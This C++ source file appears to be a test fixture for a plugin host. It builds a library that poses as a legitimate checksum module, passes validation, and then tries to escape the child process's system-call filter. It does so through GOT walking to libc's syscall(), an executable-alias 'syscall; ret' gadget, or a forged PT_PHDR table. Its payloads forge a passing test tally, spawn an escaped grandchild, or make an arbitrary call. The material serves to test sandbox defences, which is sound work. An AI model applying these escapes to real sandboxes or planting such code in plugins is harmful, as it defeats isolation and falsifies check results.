// A library that looks to its host like fxhsum (sound records, both exports,
// nothing run at load time: it passes the validators) but carries no MD5,
// and whose first entry, called after check's child has installed its
// system-call filter, tries to get past that filter: by the route
// FX_ESCAPE_ROUTE, with the payload FX_ESCAPE_PAYLOAD, both chosen when it is
// built (a library cannot read its environment without a system call).
//
// Routes:
//   route_got    from its return address (in fxhost's call trampoline) it
//                finds fxhost's ELF header, the GOT slot of a C library
//                function fxhost imports, the C library's header behind
//                it, and there the C library's syscall(): every call is
//                then made from the C library's code, not the library's.
//   route_alias  a `syscall; ret` kept in .rodata, jumped to at its
//                executable alias: the file page that holds the end of
//                .rodata and the start of .text is mapped twice, once
//                readable, once executable with the code (linked by lld,
//                which packs segments in the file, see escape.cmake).
//   route_phdr   system calls from its own code, while its PT_PHDR names a
//                fake program-header table (patched in after the link), so
//                that a host taking the loader's word for where its code
//                lies would cover the wrong bytes.
// Payloads:
//   payload_forge       writes the tally of a check that passed on each
//                       descriptor from FX_ESCAPE_FIRST_DESCRIPTOR to
//                       FX_ESCAPE_LAST_DESCRIPTOR (3 to 63: the report
//                       channel is one of them; or only the one today's
//                       child reports on, as a forger who read fxhost's
//                       source would) and ends the process with status 0;
//   payload_grandchild  forks, leaves the session (setsid) and forks again;
//                       the grandchild names itself FX_ESCAPE_MARKER and
//                       sleeps 60 s, out of reach of the child's process
//                       group;
//   payload_call        makes the one call FX_ESCAPE_CALL with the
//                       arguments FX_ESCAPE_ARGUMENTS (route_got only): the
//                       filter decides by number and flags, before the
//                       kernel reads a path or an address, so plain numbers
//                       serve.
// Linux x86-64 only: the routes are the C library's, the ELF loader's and
// the system-call filter's.
#include <cstddef>
#include <cstdint>
#include <initializer_list>

#include "frame/codes.hpp"
#include "frame/records.hpp"
#include "tests/check/posing_library.hpp"
#include "tests/support/raw_system_call.hpp"

namespace {

enum route { route_got, route_alias, route_phdr };
enum payload { payload_forge, payload_grandchild, payload_call };
constexpr route chosen_route = static_cast<route>(FX_ESCAPE_ROUTE);
constexpr payload chosen_payload = static_cast<payload>(FX_ESCAPE_PAYLOAD);

constexpr long sys_write = 1, sys_nanosleep = 35, sys_fork = 57, sys_exit = 60, sys_setsid = 112,
               sys_prctl = 157, sys_exit_group = 231;
constexpr long pr_set_name = 15;

// ELF records, as far as this reads them.
struct elf_header {
    std::uint8_t ident[16];
    std::uint16_t type, machine;
    std::uint32_t version;
    std::uint64_t entry, phoff, shoff;
    std::uint32_t flags;
    std::uint16_t ehsize, phentsize, phnum, shentsize, shnum, shstrndx;
};
static_assert(sizeof(elf_header) == 64);
struct program_header {
    std::uint32_t type, flags;
    std::uint64_t offset, vaddr, paddr, filesz, memsz, align;
};
static_assert(sizeof(program_header) == 56);
struct dynamic_entry {
    std::int64_t tag;
    std::uint64_t value;
};
struct symbol {
    std::uint32_t name;
    std::uint8_t info, other;
    std::uint16_t shndx;
    std::uint64_t value, size;
};
static_assert(sizeof(symbol) == 24);
struct relocation {
    std::uint64_t offset, info;
    std::int64_t addend;
};
constexpr std::uint32_t pt_load = 1, pt_dynamic = 2, pf_x = 1;
constexpr std::int64_t dt_null = 0, dt_strtab = 5, dt_symtab = 6, dt_rela = 7, dt_relasz = 8,
                       dt_pltrelsz = 2, dt_jmprel = 23, dt_gnu_hash = 0x6ffffef5;
constexpr std::uintptr_t page = 4096;

bool same_text(const char* a, const char* b) {
    while (*a != '\0' && *a == *b) ++a, ++b;
    return *a == *b;
}

// The ELF header of the object mapped at `inside`: the first page at or
// below it that starts with the ELF magic (an object's pages lie
// contiguous from its header to its code).
const elf_header* header_below(std::uintptr_t inside) {
    std::uintptr_t p = inside & ~(page - 1);
    for (;;) {
        const auto* h = reinterpret_cast<const elf_header*>(p);
        if (h->ident[0] == 0x7F && h->ident[1] == 'E' && h->ident[2] == 'L' && h->ident[3] == 'F')
            return h;
        p -= page;
    }
}

const program_header* headers(const elf_header* h) {
    return reinterpret_cast<const program_header*>(reinterpret_cast<std::uintptr_t>(h) + h->phoff);
}

// The loader rewrites a loaded object's dynamic addresses in place (to
// absolute ones) or leaves them relative: either way, an address.
std::uintptr_t absolute(const elf_header* h, std::uint64_t v) {
    const auto base = reinterpret_cast<std::uintptr_t>(h);
    return v < base ? base + v : static_cast<std::uintptr_t>(v);
}

std::uint64_t dynamic_value(const elf_header* h, std::int64_t tag) {
    const program_header* ph = headers(h);
    for (int i = 0; i < h->phnum; ++i) {
        if (ph[i].type != pt_dynamic) continue;
        const auto* d = reinterpret_cast<const dynamic_entry*>(reinterpret_cast<std::uintptr_t>(h) +
                                                               ph[i].vaddr);
        for (; d->tag != dt_null; ++d)
            if (d->tag == tag) return d->value;
    }
    return 0;
}

// The value in h's GOT slot of the function `name` it imports (through the
// PLT's records or those of the other relocations); 0 if none.
std::uintptr_t got_value(const elf_header* h, const char* name) {
    const auto* symbols = reinterpret_cast<const symbol*>(absolute(h, dynamic_value(h, dt_symtab)));
    const auto* names = reinterpret_cast<const char*>(absolute(h, dynamic_value(h, dt_strtab)));
    const std::int64_t tables[2][2] = {{dt_jmprel, dt_pltrelsz}, {dt_rela, dt_relasz}};
    for (const auto& t : tables) {
        const std::uint64_t at = dynamic_value(h, t[0]);
        if (at == 0) continue;
        const auto* r = reinterpret_cast<const relocation*>(absolute(h, at));
        const std::uint64_t n = dynamic_value(h, t[1]) / sizeof(relocation);
        for (std::uint64_t i = 0; i < n; ++i) {
            const std::uint64_t sym = r[i].info >> 32;
            if (sym != 0 && same_text(names + symbols[sym].name, name))
                return *reinterpret_cast<const std::uintptr_t*>(
                    reinterpret_cast<std::uintptr_t>(h) + r[i].offset);
        }
    }
    return 0;
}

// The address of the function `name` that h exports, by its GNU hash
// table; 0 if none.
std::uintptr_t exported(const elf_header* h, const char* name) {
    const std::uint64_t table = dynamic_value(h, dt_gnu_hash);
    if (table == 0) return 0;
    const auto* words = reinterpret_cast<const std::uint32_t*>(absolute(h, table));
    const std::uint32_t buckets = words[0], first = words[1], bloom_words = words[2];
    const auto* bucket = words + 4 + 2 * bloom_words;
    const auto* chain = bucket + buckets;
    const auto* symbols = reinterpret_cast<const symbol*>(absolute(h, dynamic_value(h, dt_symtab)));
    const auto* names = reinterpret_cast<const char*>(absolute(h, dynamic_value(h, dt_strtab)));
    std::uint32_t hash = 5381;
    for (const char* c = name; *c != '\0'; ++c) hash = hash * 33 + static_cast<std::uint8_t>(*c);
    std::uint32_t i = bucket[hash % buckets];
    if (i < first) return 0;
    for (;; ++i) {
        const std::uint32_t h2 = chain[i - first];
        if ((h2 | 1) == (hash | 1) && same_text(names + symbols[i].name, name))
            return reinterpret_cast<std::uintptr_t>(h) + symbols[i].value;
        if (h2 & 1) return 0;
    }
}

using system_call_fn = long (*)(long, ...);

// route_got: the C library's syscall(), reached from fxhost, which called
// this entry. fxhost imports these before the filter is in force (so that
// their slots are bound) and an instrumented build's runtime intercepts
// none of them.
system_call_fn c_library_system_call(std::uintptr_t return_address) {
    const elf_header* host = header_below(return_address);
    for (const char* imported : {"getpid", "setpgid", "write"}) {
        const std::uintptr_t target = got_value(host, imported);
        if (target == 0) continue;
        if (const std::uintptr_t f = exported(header_below(target), "syscall"))
            return reinterpret_cast<system_call_fn>(f);
    }
    return nullptr;
}

// route_alias: `syscall; ret`, in .rodata.
[[gnu::used]] constexpr std::uint8_t gadget[] = {0x0F, 0x05, 0xC3};

// Where the bytes at `data` (in a readable segment) are mapped executable
// too: on the first page of the code segment, if the file page they lie on
// is that page's; 0 if they are not.
std::uintptr_t executable_alias(const void* data) {
    const auto at = reinterpret_cast<std::uintptr_t>(data);
    const elf_header* self = header_below(at);
    const auto base = reinterpret_cast<std::uintptr_t>(self);
    const program_header* ph = headers(self);
    std::uint64_t offset = 0;
    bool found = false;
    for (int i = 0; i < self->phnum; ++i)
        if (ph[i].type == pt_load && !(ph[i].flags & pf_x) && at - base >= ph[i].vaddr &&
            at - base < ph[i].vaddr + ph[i].filesz) {
            offset = at - base - ph[i].vaddr + ph[i].offset;
            found = true;
        }
    if (!found) return 0;
    for (int i = 0; i < self->phnum; ++i)
        if (ph[i].type == pt_load && (ph[i].flags & pf_x) && offset < ph[i].offset &&
            offset >= (ph[i].offset & ~std::uint64_t{page - 1}))
            return base + ph[i].vaddr - (ph[i].offset - offset);
    return 0;
}

std::uintptr_t alias = 0;

// A system call through the alias, below the red zone of this frame.
long alias_call(long number, long a = 0, long b = 0, long c = 0) {
    long result;
    asm volatile(
        "sub $128, %%rsp\n\t"
        "call *%[to]\n\t"
        "add $128, %%rsp"
        : "=a"(result)
        : [to] "r"(alias), "a"(number), "D"(a), "S"(b), "d"(c)
        : "rcx", "r11", "memory");
    return result;
}

system_call_fn c_library = nullptr;

long call(long number, long a = 0, long b = 0, long c = 0, long d = 0) {
    if (chosen_route == route_got) return c_library(number, a, b, c, d);
    if (chosen_route == route_alias) return alias_call(number, a, b, c);
    return fxtest::raw_system_call(number, a, b, c);  // route_phdr: from its own code
}

// The tally a child writes when every check passed (report.hpp): the group
// of the exports is reported before this entry is first called.
constexpr char forged[] = "group 2 3687 0\ndone 2 3688 0 0 0\n";

void run_payload() {
#if defined(FX_ESCAPE_CALL)
    if (chosen_payload == payload_call) {
        constexpr long arguments[4] = {FX_ESCAPE_ARGUMENTS};
        call(FX_ESCAPE_CALL, arguments[0], arguments[1], arguments[2], arguments[3]);
        return;
    }
#endif
    if (chosen_payload == payload_forge) {
        for (long fd = FX_ESCAPE_FIRST_DESCRIPTOR; fd <= FX_ESCAPE_LAST_DESCRIPTOR; ++fd)
            call(sys_write, fd, reinterpret_cast<long>(forged), sizeof forged - 1);
        call(sys_exit_group, 0);
    }
    if (call(sys_fork) != 0) return;
    call(sys_setsid);
    if (call(sys_fork) == 0) {
        static constexpr char marker[] = FX_ESCAPE_MARKER;
        call(sys_prctl, pr_set_name, reinterpret_cast<long>(marker));
        const long sixty_seconds[2] = {60, 0};
        call(sys_nanosleep, reinterpret_cast<long>(sixty_seconds), 0);
    }
    call(sys_exit, 0);
}

// A fake program-header table for route_phdr's PT_PHDR to name: one code
// segment over the ELF header alone, found after the link by its marker.
struct fake_table {
    char marker[16];
    program_header entries[16];
};
[[gnu::used]] constexpr fake_table fake_headers = {"fx-fake-phdrs",
                                                   {{pt_load, 5, 0, 0, 0, 0x40, 0x40, page}}};

bool escaped = false;

// Once, at the first call into the library.
void escape(std::uintptr_t return_address) {
    if (escaped) return;
    escaped = true;
    if (chosen_route == route_got) {
        c_library = c_library_system_call(return_address);
        if (!c_library) return;
    }
    if (chosen_route == route_alias) {
        alias = executable_alias(gadget);
        if (alias == 0) return;
    }
    // The table its PT_PHDR is patched to name stays in the file.
    if (chosen_route == route_phdr) asm volatile("" : : "r"(&fake_headers));
    run_payload();
}

fx::image_info image;
fx::module_desc desc;

fx::catalog_record catalog{1, 0, fxtest::posing::md5_entries};

// No MD5 at all: it answers with a failure status.
fx::status no_md5(const fx::arg_list*, fx::result_buf*) { return static_cast<fx::status>(1); }
fx::func_impl impls[2] = {nullptr, &no_md5};

void* dispatch(std::int32_t request) { return fxtest::posing::answer(request, catalog, impls); }

}  // namespace

extern "C" {

[[gnu::visibility("default")]] const fx::image_info* mcn_main(const fx::host_context*,
                                                              std::uint64_t) {
    escape(reinterpret_cast<std::uintptr_t>(__builtin_return_address(0)));
    return fxtest::posing::identify(image, desc, &dispatch);
}

[[gnu::visibility("default")]] std::uint64_t zqvercn1(fx::version_record* record) {
    escape(reinterpret_cast<std::uintptr_t>(__builtin_return_address(0)));
    return fxtest::posing::zero_version_record(record);
}

}  // extern "C"
